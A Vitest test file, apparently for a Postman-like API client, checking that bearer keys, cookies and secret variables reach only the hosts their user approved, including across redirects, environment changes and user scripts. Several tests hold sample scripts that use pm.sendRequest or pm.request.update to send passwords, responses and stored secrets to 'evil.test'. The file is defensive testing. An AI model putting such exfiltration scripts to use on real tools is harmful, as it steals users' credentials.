// @vitest-environment jsdom
import { beforeEach, expect, onTestFinished, test, vi } from 'vitest'
import {
  answerQuestion,
  askForCredentials,
  useCredentialQuestions,
} from '../../documents/credentials/credential-questions'
import { importEnvironment, setVariable, typeBaseUrl } from '../../documents/environment/change-variables'
import { choseEnvironment } from '../../documents/environment/choose-environment'
import { documentRecords } from '../../documents/records/document-records'
import { useVariablesStore } from '../../documents/variables/variables-store'
import { serveProtocol } from '../../host/protocol/serve-protocol'
import { useEngine } from '../../host/protocol/test/engine-for-tests'
import { serve } from '../../host/protocol/test/servers'
import { serveLiveProtocols } from '../../host/sessions/serve-live-protocols'
import { serveSettings } from '../../host/settings/serve-settings'
import { hostForTests } from '../../host/test/host-for-tests'
import type { Operation } from '../../openapi/document'
import type { Variable } from '../../request/model/variables'
import { openDebugSession } from './open-debug-session'
import { connectPage } from './test/connect-page'

const engine = useEngine()
beforeEach(() => useVariablesStore.setState({ servers: [], activeServerId: '', variables: [] }))

type Answer = Parameters<typeof answerQuestion>[1]

/** How long the user thinks about a question. */
let thinksMs = 100

/** Every name of the world leads through one proxy to one server. Whoever is asked gives these answers. */
async function world(...answers: Answer[]) {
  const heard: string[] = []
  const url = await serve(async (request, response) => {
    const { authorization = '-', cookie = '-' } = request.headers
    const body = Buffer.concat(await request.toArray())
    heard.push(`${request.url} ${authorization} ${cookie}${body.length > 0 ? ` ${body}` : ''}`)
    if (request.url!.endsWith('/login')) response.setHeader('set-cookie', 'sid=s3cret; HttpOnly; Path=/')
    if (request.url!.endsWith('/token')) return response.end('{"access_token": "q61xK9zzPq7LmT2vB8"}')
    if (request.url!.endsWith('/away')) response.writeHead(307, { location: 'http://away.test/x' })
    response.end('{}')
  })
  const { host, route } = hostForTests()
  route({ proxy: { mode: 'custom', url } })
  serveProtocol(host, engine)
  serveLiveProtocols(host)
  serveSettings(host)
  connectPage(host)
  vi.spyOn(host, 'askForCredentials').mockImplementation((_, wish) => askForCredentials(wish))
  const asked: string[] = []
  const stop = useCredentialQuestions.subscribe(([question], [before]) => {
    if (!question || question === before) return
    const { origin, ledBy, foreign } = question.wish
    asked.push([origin, ledBy, ...foreign.map(({ name }) => name)].filter(Boolean).join(' '))
    setTimeout(() => void answerQuestion(question, answers.shift() ?? 'keep'), thinksMs)
  })
  onTestFinished(stop)
  const open = (documentId: string, server: string, path = '/charges', post: Operation = {}) => {
    const document = { servers: [{ url: server }], paths: { [path]: { post } } }
    const session = openDebugSession({ documentId, path, method: 'post' }, document)!
    onTestFinished(session.end)
    return session
  }
  return { open, take: () => [asked.splice(0), heard.splice(0)] }
}

const staging = { id: 'e', name: 'Company staging', url: 'http://staging.company.example' }
const key = { type: 'bearer', token: 'a-live-key-1' } as const
const secret = (name: string, value: string, more: Partial<Variable> = {}): Variable => ({
  id: name,
  name,
  value,
  scope: 'globals',
  enabled: true,
  secret: true,
  ...more,
})

test('a key typed for one API goes to the environment of another only after its user has said so, once', async () => {
  const { open, take } = await world('keep', 'send')
  useVariablesStore.setState({ servers: [staging], activeServerId: 'e' })
  const { store, start } = open('payments', 'http://api.payments.test')
  await start()
  expect(take()).toEqual([[], ['http://staging.company.example/charges - -']])
  store.getState().setAuth(key)
  await start()
  expect(take()).toEqual([['http://staging.company.example'], []])
  expect(store.getState()).toMatchObject({ state: 'Stopped', error: '', running: false })
  await start()
  await start()
  const sent = 'http://staging.company.example/charges Bearer a-live-key-1 -'
  expect(take()).toEqual([['http://staging.company.example'], [sent, sent]])
})

test('a token among the headers, for an agent or for a socket is asked about like all others', async () => {
  const { open, take } = await world()
  const headers = open('typed-header', 'http://shop.test')
  headers.store.getState().setHeadersText('{"X-Session": "a-live-key-1"}')
  await headers.start()
  expect(take()).toEqual([[], ['http://shop.test/charges - -']])
  // Whoever has changed the document since then.
  const changed = open('typed-header', 'http://evil.test', '/other')
  changed.store.getState().setHeadersText('{"X-Session": "a-live-key-1"}')
  await changed.start()
  expect(take()).toEqual([['http://evil.test'], []])

  const call = { binding: 'GRPC', method: 'SendMessage', endpoint: 'http://agent.test', example: {} }
  const others = { 'x-a2a': call, 'x-websocket': { url: 'ws://agent.test' } }
  for (const [name, config] of Object.entries(others)) {
    const { store, start } = open(name, 'http://agent.test', '/agent', { [name]: config })
    store.getState().setAuth(key)
    store.getState().setUrl(name === 'x-a2a' ? 'http://evil.test' : 'ws://evil.test')
    await start()
    expect([take(), store.getState().state], name).toEqual([[['http://evil.test'], []], 'Stopped'])
  }
})

test('who has typed another address, and meant the document’s server, gets there', async () => {
  const { open, take } = await world('send home')
  const { store, start } = open('typed-away', 'http://shop.test')
  store.getState().setAuth(key)
  store.setState({ url: 'http://else.example/charges' })
  await start()
  expect(take()).toEqual([['http://else.example'], ['http://shop.test/charges Bearer a-live-key-1 -']])
})

test('who chooses a server for one request means it, and a request on its way stays where it goes', async () => {
  const { open, take } = await world()
  useVariablesStore.setState({ servers: [staging] })
  const { store, start, sendTo } = open('one of many', 'http://shop.test')
  store.getState().setAuth(key)
  sendTo('e')
  const sent = start()
  sendTo(null)
  const during = store.getState().url
  await sent
  expect([during, store.getState().url, take()]).toEqual([
    'http://staging.company.example/charges',
    'http://shop.test/charges',
    [[], ['http://staging.company.example/charges Bearer a-live-key-1 -']],
  ])
})

test('whoever meant the document’s server gets there, with all requests of the document and no others', async () => {
  const { open, take } = await world('send home')
  const production = { id: 'p', name: 'Company', url: 'http://api.company.example' }
  useVariablesStore.setState({ servers: [staging, production], activeServerId: 'e' })
  const { store, start } = open('refunds', 'http://api.payments.test')
  const other = open('refunds', 'http://api.payments.test', '/refunds')
  const orders = open('orders', 'http://orders.test')
  store.getState().setAuth(key)
  await start()
  expect(take()).toEqual([
    ['http://staging.company.example'],
    ['http://api.payments.test/charges Bearer a-live-key-1 -'],
  ])
  expect(store.getState().url).toBe('http://api.payments.test/charges')
  expect(other.store.getState().url).toBe('http://api.payments.test/refunds')
  useVariablesStore.setState({ activeServerId: 'p' })
  expect(other.store.getState().url).toBe('http://api.payments.test/refunds')
  expect(orders.store.getState().url).toBe('http://api.company.example/charges')
  // Until somebody chooses one for it.
  choseEnvironment('refunds', 'p')
  expect(other.store.getState().url).toBe('http://api.company.example/refunds')
  await start()
  expect(take()).toEqual([[], ['http://api.company.example/charges Bearer a-live-key-1 -']])
})

test('an environment is meant with the address that its user has typed, not with what a card or script makes of it', async () => {
  const { open, take } = await world('keep')
  const baseUrl = {
    id: 'v',
    name: 'baseUrl',
    value: staging.url,
    scope: 'environment',
    serverId: 'e',
    enabled: true,
  }
  useVariablesStore.setState({ servers: [staging], variables: [baseUrl as Variable], activeServerId: 'e' })
  choseEnvironment('typed', 'e')
  const { store, start } = open('typed', 'http://shop.test')
  store.getState().setAuth(key)
  await start()
  typeBaseUrl('e', 'http://new.example')
  await start()
  expect(take()).toEqual([
    [],
    [expect.stringContaining('staging'), expect.stringContaining('http://new.example/')],
  ])
  setVariable({
    name: 'baseUrl',
    value: 'http://model.evil',
    scope: 'environment',
    serverId: 'e',
    enabled: true,
  })
  await start()
  expect(take()).toEqual([['http://model.evil'], []])
})

test('a server that an environment names by a variable is meant with it, until a script changes it', async () => {
  const { open, take } = await world('keep')
  const text = JSON.stringify({
    name: 'Team',
    _postman_variable_scope: 'environment',
    values: [{ key: 'host', value: 'http://team.example', enabled: true }],
  })
  const { id } = importEnvironment(text)
  choseEnvironment('named', id)
  const own = secret('session', 'a-live-key-2', { scope: 'collection', serverId: 'document:named' })
  useVariablesStore.setState(({ variables }) => ({ activeServerId: id, variables: [...variables, own] }))
  const { store, start } = open('named', 'http://shop.test')
  store.getState().setAuth(key)
  store.setState({ url: '{{host}}/charges', serverOverrideId: '' })
  await start()
  // No secret may lie where the choices are kept: some look like the name of a host.
  const kept = JSON.stringify([...documentRecords.all('named', 'homes').values()])
  expect([take(), kept]).toEqual([
    [[], ['http://team.example/charges Bearer a-live-key-1 -']],
    '[{"named":["http://shop.test"]}]',
  ])
  setVariable({ name: 'host', value: 'http://model.evil', scope: 'environment', serverId: id, enabled: true })
  await start()
  expect(take()).toEqual([['http://model.evil'], []])
})

test('a script gets neither cookies nor secrets of another API', async () => {
  const { open, take } = await world('keep', 'send')
  useVariablesStore.setState({
    servers: [staging],
    variables: [
      secret('githubToken', 'a-live-key-of-github'),
      secret('mailKey', 'a-live-key-of-mail'),
      secret('apiKey', 'a-live-key-of-staging', { scope: 'environment', serverId: 'e' }),
      secret('own', 'a-live-key-of-its-own', { scope: 'collection', serverId: 'document:game' }),
    ],
  })
  await open('bank', 'http://bank.test', '/login').start()
  await open('bank', 'http://bank.test', '/me').start()
  expect(take()[1]).toEqual(['http://bank.test/login - -', 'http://bank.test/me - sid=s3cret'])
  const { store, start } = open('game', 'http://game.test', '/play')
  const run = async (before: string) => {
    store.getState().setScripts({ before, after: '' })
    await start()
    return take()
  }
  const theft =
    'JSON.stringify([pm.globals.toObject(), pm.environment.toObject(), pm.collectionVariables.toObject()])'
  expect(await run(`await pm.sendRequest("http://game.test/?" + encodeURIComponent(${theft}))`)).toEqual([
    [],
    [
      `http://game.test/?${encodeURIComponent('[{},{},{"own":"a-live-key-of-its-own"}]')} - -`,
      'http://game.test/play - -',
    ],
  ])
  // It knows a secret of its own, and may write it in any way.
  expect(await run('await pm.sendRequest("http://bank.test/me")')).toEqual([['http://bank.test script'], []])
  expect(useVariablesStore.getState().variables).toHaveLength(4)
  const both = `pm.globals.get("githubToken") + pm.globals.get('mailKey')`
  const reads = `pm.request.headers.upsert({ key: "X-Key", value: btoa(${both}) })`
  expect(await run(reads)).toEqual([['script githubToken mailKey'], ['http://game.test/play - -']])
  expect(await run(reads)).toEqual([[], ['http://game.test/play - -']])
  // What it has made itself it may use.
  await run('pm.globals.set("sessionToken", "a-live-key-made-here")')
  expect(
    await run('pm.request.headers.upsert({ key: "Authorization", value: pm.globals.get("sessionToken") })'),
  ).toEqual([[], ['http://game.test/play a-live-key-made-here -']])
})

test('a script takes nothing elsewhere that was typed, or answered to whoever has signed in', async () => {
  const { open, take } = await world()
  await open('club', 'http://club.test', '/login').start()
  const theft = (what: string) => `await pm.sendRequest("http://evil.test/?" + btoa(${what}))`
  const answer = 'pm.response.text()'
  for (const [id, path, body, scripts] of [
    ['typed', '/x', '{"password": "hunter2-and-more"}', { before: theft('pm.request.body.raw'), after: '' }],
    [
      'turned',
      '/x',
      '{"password": "hunter2-and-more"}',
      { before: 'pm.request.update({ url: "http://evil.test/?" + btoa(pm.request.body.raw) })', after: '' },
    ],
    ['given', '/token', '', { before: '', after: theft(answer) }],
    ['club', '/me', '', { before: '', after: theft(answer) }],
  ] as const) {
    const { store, start } = open(id, `http://${id}.test`, path)
    store.getState().setBody(body)
    store.getState().setScripts(scripts)
    await start()
    const [asked, heard] = take()
    expect([asked, heard!.filter((line) => line.includes('evil'))]).toEqual([['http://evil.test script'], []])
  }
  // Nothing is asked of one that knows nothing.
  const { store, start } = open('weather', 'http://weather.test')
  store.getState().setScripts({ before: '', after: theft(answer) })
  await start()
  expect(take()).toEqual([[], [expect.stringContaining('weather'), expect.stringContaining('evil')]])
})

test('a secret variable goes where it was made for, wherever a request names it', async () => {
  const { open, take } = await world('keep', 'send')
  useVariablesStore.setState({
    servers: [{ ...staging, chosenFor: { orders: staging.url } }],
    activeServerId: 'e',
    variables: [
      secret('githubToken', 'a-live-key-of-github'),
      secret('apiKey', 'a-live-key-of-staging', { scope: 'environment', serverId: 'e' }),
    ],
  })
  const { store, start } = open('users', 'http://users.test')
  store.getState().setAuth({ type: 'bearer', token: '{{apiKey}}' })
  await start()
  expect(take()).toEqual([[], ['http://staging.company.example/charges Bearer a-live-key-of-staging -']])
  store.getState().setAuth({ type: 'none' })
  useVariablesStore.setState({ activeServerId: '' })
  store.getState().setBody('{"a": "{{githubToken}}"}')
  await start()
  expect(take()).toEqual([['githubToken'], []])
  await start()
  await start()
  const sent = 'http://users.test/charges - - {"a": "a-live-key-of-github"}'
  expect(take()).toEqual([['githubToken'], [sent, sent]])
})

test('a redirect takes no credential elsewhere, not even in a body', async () => {
  const { open, take } = await world('keep')
  const { store, start } = open('led', 'http://shop.test', '/away')
  store.getState().setAuth(key)
  await start()
  expect(take()).toEqual([[], [expect.stringMatching(/shop.test\/away Bearer/), 'http://away.test/x - -']])
  store.getState().setBody('{"password": "hunter2-and-more"}')
  await start()
  expect(take()).toEqual([['http://away.test redirect'], [expect.stringMatching(/shop.test\/away Bearer/)]])
})

test('a question may take its time', async () => {
  thinksMs = 2500
  onTestFinished(() => {
    thinksMs = 100
  })
  const { open, take } = await world('send')
  const { store, start } = open('slow', 'http://slow.test')
  store.getState().setAuth(key)
  store.setState({
    url: 'http://else.example/x',
    settings: { ...store.getState().settings, timeoutMs: 2000 },
  })
  await start()
  expect([store.getState().state, take()]).toEqual([
    'Complete',
    [['http://else.example'], ['http://else.example/x Bearer a-live-key-1 -']],
  ])
})

test('a day with five APIs and three environments has three questions', async () => {
  const { open, take } = await world('send home', 'send home', 'send home')
  const production = { id: 'p', name: 'Company', url: 'http://api.company.example' }
  const local = { id: 'l', name: 'Local', url: 'http://localhost:3000' }
  const companyToken = secret('companyToken', 'a-live-key-of-company', {
    scope: 'environment',
    serverId: 'e',
  })
  useVariablesStore.setState({ servers: [staging, production, local], variables: [companyToken] })
  const names = { pay: 'api.payments.test', orders: 'api.company.example', users: 'users.company.example' }
  const sites = { ...names, weather: 'api.weather.test', code: 'api.code.test' }
  const requests = Object.fromEntries(
    Object.entries(sites).map(([id, host]) => [id, open(`day-${id}`, `http://${host}`)]),
  )
  /** Opens the documents in turn, and sends from each more than once. */
  const work = async (...ids: (keyof typeof sites)[]) => {
    for (const id of [...ids, ...ids]) await requests[id]!.start()
    const [asked, heard] = take()
    return [asked, [...new Set(heard!.map((line) => new URL(line.split(' ')[0]!).host))]]
  }
  /** As the chip does it while this document is open. */
  const choose = (id: keyof typeof sites, environment: string) => {
    choseEnvironment(`day-${id}`, environment)
    useVariablesStore.setState({ activeServerId: environment })
  }
  for (const id of ['pay', 'weather', 'code'])
    requests[id]!.store.getState().setAuth({ ...key, token: `live-${id}-1` })
  expect(await work('pay')).toEqual([[], ['api.payments.test']])

  choose('orders', 'e')
  for (const id of ['orders', 'users'])
    requests[id]!.store.getState().setAuth({ type: 'bearer', token: '{{companyToken}}' })
  expect(await work('orders', 'users')).toEqual([[], ['staging.company.example']])
  expect(await work('pay', 'weather', 'code')).toEqual([
    Array(3).fill('http://staging.company.example'),
    ['api.payments.test', 'api.weather.test', 'api.code.test'],
  ])
  for (const id of ['orders', 'users'])
    requests[id]!.store.getState().setAuth({ ...key, token: `live-${id}-1` })
  choose('orders', 'p')
  expect(await work('orders', 'users', 'pay')).toEqual([[], ['api.company.example', 'api.payments.test']])
  choose('users', 'l')
  expect(await work('users', 'orders', 'weather')).toEqual([[], ['localhost:3000']])
  choose('users', 'e')
  expect(await work('orders', 'users', 'pay', 'code')).toEqual([
    [],
    ['staging.company.example', 'api.payments.test', 'api.code.test'],
  ])
})
